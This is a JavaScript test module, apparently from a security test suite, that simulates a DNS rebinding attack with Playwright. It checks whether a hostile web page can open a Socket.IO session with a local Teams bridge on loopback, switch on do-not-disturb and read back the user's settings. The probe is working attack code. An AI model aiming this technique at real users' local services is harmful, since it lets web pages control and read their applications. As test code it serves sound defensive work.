// A hostile web page that reaches a loopback server by DNS rebinding: the browser loads the site's
// page from its own name (rebound.test), and the name then resolves to 127.0.0.1, so the page's
// same-origin requests go to the loopback server with that name as their Host and, being
// same-origin, without an Origin. The page asks the Teams bridge for a Socket.IO session by
// long-polling, and with one it reads what the bridge sends and asks for do-not-disturb. The
// browser takes the bridge's address for a public one (as a browser without a local-network check
// does), so only the bridge's own checks stand in the way.
import { chromium } from 'playwright-core';
import { findChromium } from '../setup.mjs';

/** Runs in the page: the handshake's status, and whether anything of the user's settings came back. */
async function probeBridge() {
  const base = '/socket.io/?EIO=4&transport=polling';
  const handshake = await fetch(base);
  const sid = /"sid":"([^"]+)"/.exec(await handshake.text())?.[1];
  if (handshake.status !== 200 || !sid) return { handshake: handshake.status, settingsRead: false };
  const session = `${base}&sid=${encodeURIComponent(sid)}`;
  await fetch(session, { method: 'POST', body: '40' });
  const request = { action: 'GENERAL', data: { type: 'GENERAL_REQUEST', action: 'update-dnd', data: { dnd: true } } };
  await fetch(session, { method: 'POST', body: `42${JSON.stringify(['BRIDGE_ACTION_REQUEST', request])}` });
  let read = '';
  for (let i = 0; i < 3 && !read.includes('customSettings'); i++) read += await (await fetch(session)).text();
  return { handshake: handshake.status, settingsRead: read.includes('customSettings') };
}

/** Opens the rebound site's page on the bridge's port in a bare Chromium and runs the probe once. */
export async function probeByRebinding(port) {
  const origin = `http://rebound.test:${port}`;
  const browser = await chromium.launch({ executablePath: findChromium(), headless: true, args: ['--host-resolver-rules=MAP rebound.test 127.0.0.1', `--ip-address-space-overrides=127.0.0.1:${port}=public`] });
  try {
    const tab = await browser.newPage();
    // the page as the site's own server gave it, before its name was rebound
    await tab.route(`${origin}/`, (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>A web site</title>' }));
    await tab.goto(`${origin}/`);
    return await tab.evaluate(probeBridge);
  } finally {
    await browser.close();
  }
}
